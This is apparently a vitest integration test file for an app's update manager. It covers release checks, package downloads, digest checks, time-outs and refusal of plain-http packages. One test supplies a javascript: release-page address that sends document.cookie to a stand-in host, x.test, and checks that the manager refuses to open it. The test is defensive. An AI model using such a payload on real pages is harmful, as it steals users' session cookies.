import { mkdtemp, rm } from "node:fs/promises";
import { tmpdir } from "node:os";
import { join } from "node:path";
import { afterEach, beforeEach, describe, expect, it } from "vitest";
import { useSandbox } from "../../sandbox/test_support";
import { loadConfig, type AppConfig } from "../shared/config";
import { memoryPlatform, type MemoryPlatform } from "../platform/memory/memory_platform";
import { nodeHttp } from "../platform/node/node_http";
import { NodeFiles } from "../platform/node/node_files";
import { bridgeHttp } from "../platform/web/bridge_http";
import type { DownloadTimeouts, Platform } from "../platform/ports";
import { UPDATE_DIR_NAME, UPDATE_FILE_NAME, UpdateManager } from "./update_manager";

// The update manager against the sandbox's release host, over real HTTP and real files.

const sb = useSandbox();
let dir: string;
beforeEach(async () => {
  // Small pieces with pauses give the transport time to report several times. A package arriving
  // in one piece could go from 0% straight to 100%, and the tests that expect more than three
  // reports would fail.
  await sb().control("release", { action: "pace", chunkBytes: 16 * 1024, intervalMs: 5 });
  // A new directory for each test, so a package left by one test cannot satisfy or spoil another's
  // check for the file.
  dir = await mkdtemp(join(tmpdir(), "velkora-update-"));
});
afterEach(async () => {
  // `recursive` is needed because downloads create folders below `dir`; `force` accepts a
  // directory that is already gone.
  await rm(dir, { recursive: true, force: true });
});

/**
 * What a test needs to drive the manager and look at the result. Read downloaded files through
 * `files`, not `p.files`: the manager works with the former.
 */
interface Rig {
  m: UpdateManager;
  p: MemoryPlatform;
  files: NodeFiles;
  progress: string[];
}

function rig(over: Partial<AppConfig> = {}, transport: "node" | "bridge" = "node", downloadTimeouts?: DownloadTimeouts): Rig {
  const p = memoryPlatform();
  p.app.versionName = "1.0.0";
  p.permissions.granted.set("installPackages", "granted");
  const files = new NodeFiles(dir);
  const http =
    transport === "node" ? nodeHttp(files, { downloadTimeouts }) : bridgeHttp(`${sb().urls.app}/__bridge`, files, { downloadTimeouts });
  const platform: Platform = { ...p, files, http };
  const settings = loadConfig(
    {},
    { releaseApiBase: sb().urls.release, releaseOwner: "velkora", releaseRepo: "academy-app", development: true, ...over },
  );
  const m = new UpdateManager(platform, settings);
  const progress: string[] = [];
  m.downloadProgress.addListener((v) => progress.push(v));
  return { m, p, files, progress };
}

const publish = (body: Record<string, unknown>) => sb().control("release", { action: "setRelease", ...body });

/**
 * Fetches the package a second time without the manager's transport, to have bytes to compare
 * with. Call it after a check; before one `downloadUrl` is empty.
 */
async function servedBytes(m: UpdateManager): Promise<Uint8Array> {
  return new Uint8Array(await (await fetch(m.downloadUrl)).arrayBuffer());
}

const percent = (v: string) => Number(v.replace("%", ""));

describe("update check against the release host", () => {
  it("finds a newer tag, tells the listeners once and picks the release package", async () => {
    await publish({ tag: "v1.1.0", body: "Yangi jadval sahifasi" });
    const { m } = rig();
    const heard: boolean[] = [];
    // The second check sets the notifier to true again, but an unchanged value is not reported, so
    // one entry is expected for two checks.
    m.updateAvailable.addListener((v) => heard.push(v));
    await m.checkForUpdates();
    await m.checkForUpdates();
    expect(heard).toEqual([true]);
    expect(m.latestTag).toBe("v1.1.0");
    expect(m.releaseNotes).toBe("Yangi jadval sahifasi");
    expect(m.downloadUrl).toMatch(/velkora-academy-1\.1\.0-release\.apk$/);
  });

  it("offers nothing for the seeded release, the app's own version", async () => {
    const { m, p } = rig();
    await m.checkForUpdates();
    expect(m.updateAvailable.value).toBe(false);
    // The tag is stored before it is compared with the installed version, so it is known even when
    // nothing is offered.
    expect(m.latestTag).toBe("v1.0.0");
    expect(p.log.lines).toEqual([]);
  });

  it("logs a release without a tag and changes nothing", async () => {
    await publish({ tag: "v9.0.0" });
    await sb().control("release", { action: "missingTag", on: true });
    const { m, p } = rig();
    await m.checkForUpdates();
    expect(m.updateAvailable.value).toBe(false);
    expect(m.latestTag).toBe("");
    expect(p.log.lines).toEqual([
      `Update check failed: the release answer has no text tag_name. Check if your GitHub repo name is correct: ${m.releaseUrl}`,
    ]);
  });

  it.each([
    ["an unknown repository", { releaseRepo: "other" }, null, 404],
    ["a failing host", {}, { kind: "status", status: 503 }, 503],
  ])("logs the status of %s and changes nothing", async (_label, over, fault, status) => {
    await publish({ tag: "v2.0.0" });
    if (fault) await sb().control("release", { action: "fail", count: 1, mode: fault });
    const { m, p } = rig(over);
    await m.checkForUpdates();
    expect([m.updateAvailable.value, m.latestTag]).toEqual([false, ""]);
    expect(p.log.lines).toEqual([
      `Update check failed: the release host answered status ${status}. Check if your GitHub repo name is correct: ${m.releaseUrl}`,
    ]);
  });

  it("logs GitHub's rate-limit refusal as such, not as a wrong repository name, and finds the release once the limit is lifted", async () => {
    await publish({ tag: "v2.0.0" });
    await sb().control("release", { action: "rateLimit", count: 1 });
    const { m, p } = rig();
    await m.checkForUpdates();
    expect([m.updateAvailable.value, m.latestTag]).toEqual([false, ""]);
    expect(p.log.lines).toHaveLength(1);
    expect(p.log.lines[0]).toMatch(
      /^Update check failed: the release host's rate limit is used up \(status 403, until \d{4}-\d\d-\d\dT[\d:.]+Z\)/,
    );
    expect(p.log.lines[0]).not.toContain("repo name");
    await m.checkForUpdates();
    expect([m.updateAvailable.value, m.latestTag]).toEqual([true, "v2.0.0"]);
  });

  it("logs an answer that is no JSON", async () => {
    await sb().control("release", { action: "fail", count: 1, mode: { kind: "garbage", body: "<html>rate limited</html>" } });
    const { m, p } = rig();
    await m.checkForUpdates();
    expect(p.log.lines).toHaveLength(1);
    // The middle of the message is the JSON parser's own wording, which differs between engines,
    // so only the text around it is fixed.
    expect(p.log.lines[0]).toMatch(/^Update check failed: .*\. Check if your GitHub repo name is correct: http/);
  });

  it("keeps the release page as the address when there is no package, and opens it instead of downloading", async () => {
    await publish({ tag: "v2.0.0", assets: "none" });
    const { m, p } = rig();
    await m.checkForUpdates();
    // With no package to choose, the check stores the release's `html_url` as the address and
    // marks it as a page.
    expect(m.downloadUrl).toMatch(/\/velkora\/academy-app\/releases\/tag\/v2\.0\.0$/);
    await m.downloadAndInstall();
    expect(p.opened).toEqual([m.downloadUrl]);
    // The page branch returns before the download state is touched.
    expect(m.isDownloading.value).toBe(false);
  });

  it("does not open a release page that is no web address", async () => {
    await publish({ tag: "v2.0.0", assets: "none", pageUrl: "javascript:fetch('//x.test/?c='+document.cookie)" });
    const { m, p } = rig();
    await m.checkForUpdates();
    // The offer stands because the check does not judge the page address; that happens when the
    // page is about to be opened.
    expect(m.updateAvailable.value).toBe(true);
    await m.downloadAndInstall();
    expect(p.opened).toEqual([]);
    expect(p.log.lines).toEqual(["Download error: refused to open the release page: a javascript: address"]);
  });

  it("gives up on a silent host after the caller's time-out", async () => {
    await sb().control("release", { action: "fail", count: 1, mode: { kind: "stall" } });
    const { m, p } = rig();
    // The limit goes both to the transport and to the manager's own timer. Either may end the wait
    // first, so the test expects only the start of the log line.
    await m.checkForUpdates({ timeoutMs: 300 });
    expect(m.updateAvailable.value).toBe(false);
    expect(p.log.lines[0]).toMatch(/^Update check failed: /);
  });
});

describe("package download against the release host", () => {
  it("reports rising percentages, ends at 100% with the served bytes and opens the installer", async () => {
    await publish({ tag: "v1.1.0" });
    const { m, p, files, progress } = rig();
    await m.checkForUpdates();
    await m.downloadAndInstall();
    const path = join(dir, "external", UPDATE_DIR_NAME, UPDATE_FILE_NAME);
    expect(m.apkPath).toBe(path);
    expect(progress[0]).toBe("0%");
    expect(progress.at(-1)).toBe("100%");
    expect(progress.length).toBeGreaterThan(3);
    const numbers = progress.map(percent);
    // Sorts a copy, since `sort` works in place and would compare the list with itself. Equal
    // neighbours pass: the percentages may repeat but not fall.
    expect(numbers).toEqual([...numbers].sort((a, b) => a - b));
    // `isDownloading` stays true after a success; only a failure sets it back.
    expect([m.isDownloading.value, m.isDownloaded.value]).toEqual([true, true]);
    expect(await files.readBytes(path)).toEqual(await servedBytes(m));
    expect(p.opened).toEqual([path]);
    expect(p.log.lines).toEqual(["OpenFile result: done"]);
  });

  it("falls back to the documents directory without external storage", async () => {
    await publish({ tag: "v1.1.0", assets: "debugOnly" });
    const r = rig();
    // Replaces the method on the very object the manager uses, so its next download gets null and
    // asks for the documents directory.
    r.files.externalDir = async () => null;
    await r.m.checkForUpdates();
    await r.m.downloadAndInstall();
    expect(r.m.apkPath).toBe(join(dir, "documents", UPDATE_DIR_NAME, UPDATE_FILE_NAME));
    expect(await r.files.exists(r.m.apkPath!)).toBe(true);
  });

  it("turns a cut connection into Error, leaves no file and offers the update again", async () => {
    await publish({ tag: "v1.1.0" });
    // The cut comes after part of the package was sent, so the test also covers removing what may
    // already be on disk.
    await sb().control("release", { action: "dropDownloadAt", bytes: 100_000 });
    const { m, p, files } = rig();
    await m.checkForUpdates();
    await m.downloadAndInstall();
    const path = join(dir, "external", UPDATE_DIR_NAME, UPDATE_FILE_NAME);
    expect([m.downloadProgress.value, m.isDownloading.value, m.isDownloaded.value, m.apkPath]).toEqual(["Error", false, false, null]);
    expect(await files.exists(path)).toBe(false);
    expect(p.opened).toEqual([]);
    expect(p.log.lines[0]).toMatch(/^Download error: /);

    // No new check is needed: the manager keeps the address and digest after a failure. `opened`
    // then holds one path, which shows that the failed attempt reached no installer.
    await m.downloadAndInstall();
    expect([m.downloadProgress.value, m.isDownloaded.value]).toEqual(["100%", true]);
    expect(p.opened).toEqual([path]);
  });

  it("refuses a package whose digest does not match", async () => {
    await publish({ tag: "v1.1.0", digest: "wrong" });
    const { m, p, files } = rig();
    await m.checkForUpdates();
    await m.downloadAndInstall();
    expect([m.downloadProgress.value, m.isDownloading.value, m.isDownloaded.value]).toEqual(["Error", false, false]);
    // This package arrives completely and is hashed from disk, so the file has to be removed after
    // the mismatch.
    expect(await files.exists(join(dir, "external", UPDATE_DIR_NAME, UPDATE_FILE_NAME))).toBe(false);
    expect(p.opened).toEqual([]);
    expect(p.log.lines).toEqual(["Download error: the package does not match the release's digest"]);
  });

  it("refuses a package whose digest is in a form it cannot check, without downloading it, and offers it again", async () => {
    await publish({ tag: "v1.1.0", digest: "sha512" });
    const { m, p, files } = rig();
    await m.checkForUpdates();
    await m.downloadAndInstall();
    expect([m.downloadProgress.value, m.isDownloading.value, m.isDownloaded.value, m.updateAvailable.value]).toEqual([
      "Error",
      false,
      false,
      true,
    ]);
    expect(await files.exists(join(dir, "external", UPDATE_DIR_NAME, UPDATE_FILE_NAME))).toBe(false);
    expect(await sb().control("release", { action: "stats" })).toMatchObject({ downloads: [] });
    expect(p.opened).toEqual([]);
    expect(p.log.lines).toEqual(["Download error: the release's package digest is not a SHA-256 digest"]);
  });

  it("installs a package the release gives no digest for", async () => {
    await publish({ tag: "v1.1.0", digest: "none" });
    const { m, p } = rig();
    await m.checkForUpdates();
    await m.downloadAndInstall();
    // A null digest skips the comparison, and the complete download counts as finished.
    expect(m.isDownloaded.value).toBe(true);
    expect(p.opened).toHaveLength(1);
  });

  it("stays at 0% while the size is unknown, then jumps to 100%", async () => {
    await publish({ tag: "v1.1.0", chunked: true });
    const { m, progress } = rig();
    await m.checkForUpdates();
    await m.downloadAndInstall();
    // The progress callback ignores reports whose total is not positive, which leaves the values
    // set at the start and the end.
    expect(progress).toEqual(["0%", "100%"]);
    expect(m.isDownloaded.value).toBe(true);
  });

  it.each([
    [false, "Error"],
    [true, "100%"],
  ])("with development %s a plain-http package ends %s", async (development, end) => {
    await publish({ tag: "v1.1.0" });
    const { m, p } = rig({ development });
    await m.checkForUpdates();
    await m.downloadAndInstall();
    expect(m.downloadProgress.value).toBe(end);
    if (!development) {
      expect(p.log.lines).toEqual([`Download error: refused to download a package over http: ${m.downloadUrl}`]);
      // The address is refused before any request for the package, so the host has seen no
      // download.
      expect(await sb().control("release", { action: "stats" })).toMatchObject({ downloads: [] });
    }
  });
});

describe("update over the browser's HTTP bridge", () => {
  it("checks, downloads with rising progress and keeps the served bytes", async () => {
    await publish({ tag: "v1.1.0" });
    const { m, files, progress } = rig({}, "bridge");
    await m.checkForUpdates();
    expect(m.updateAvailable.value).toBe(true);
    await m.downloadAndInstall();
    expect(progress.length).toBeGreaterThan(3);
    expect(progress.at(-1)).toBe("100%");
    // Equal bytes show that the package passed through the bridge unchanged, which the percentages
    // alone would not.
    expect(await files.readBytes(m.apkPath!)).toEqual(await servedBytes(m));
  });

  it("turns a cut download into Error and leaves no file", async () => {
    await publish({ tag: "v1.1.0" });
    await sb().control("release", { action: "dropDownloadAt", bytes: 100_000 });
    const { m, files } = rig({}, "bridge");
    await m.checkForUpdates();
    await m.downloadAndInstall();
    expect([m.downloadProgress.value, m.isDownloading.value]).toEqual(["Error", false]);
    expect(await files.exists(join(dir, "external", UPDATE_DIR_NAME, UPDATE_FILE_NAME))).toBe(false);
  });
});

// Runs once per transport, since the waiting for data is done by the transport and both must fail
// in the same way.
describe.each(["node", "bridge"] as const)("a package download that stalls (%s transport)", (transport) => {
  it("ends in Error, stops downloading, leaves no file and offers the update again", async () => {
    await publish({ tag: "v1.1.0" });
    await sb().control("release", { action: "stallDownloadAt", bytes: 100_000 });
    // 300 ms is the longest wait for more data. The host goes silent after 100,000 bytes, so the
    // connection works at first and the receive time-out has to end it.
    const { m, p, files } = rig({}, transport, { receiveTimeoutMs: 300 });
    await m.checkForUpdates();
    // Kept from before the failure, to show that a failed download does not clear the offer.
    const offered = m.downloadUrl;
    await m.downloadAndInstall();
    expect([m.downloadProgress.value, m.isDownloading.value, m.isDownloaded.value, m.apkPath]).toEqual(["Error", false, false, null]);
    expect([m.updateAvailable.value, m.downloadUrl]).toEqual([true, offered]);
    expect(await files.exists(join(dir, "external", UPDATE_DIR_NAME, UPDATE_FILE_NAME))).toBe(false);
    expect(p.opened).toEqual([]);
    expect(p.log.lines).toEqual([expect.stringMatching(/^Download error: No data for 300 ms/)]);

    // The stall applied to one download, so the same manager now completes the package without a
    // new check.
    await m.downloadAndInstall();
    expect([m.downloadProgress.value, m.isDownloaded.value]).toEqual(["100%", true]);
    expect(p.opened).toHaveLength(1);
  });
});
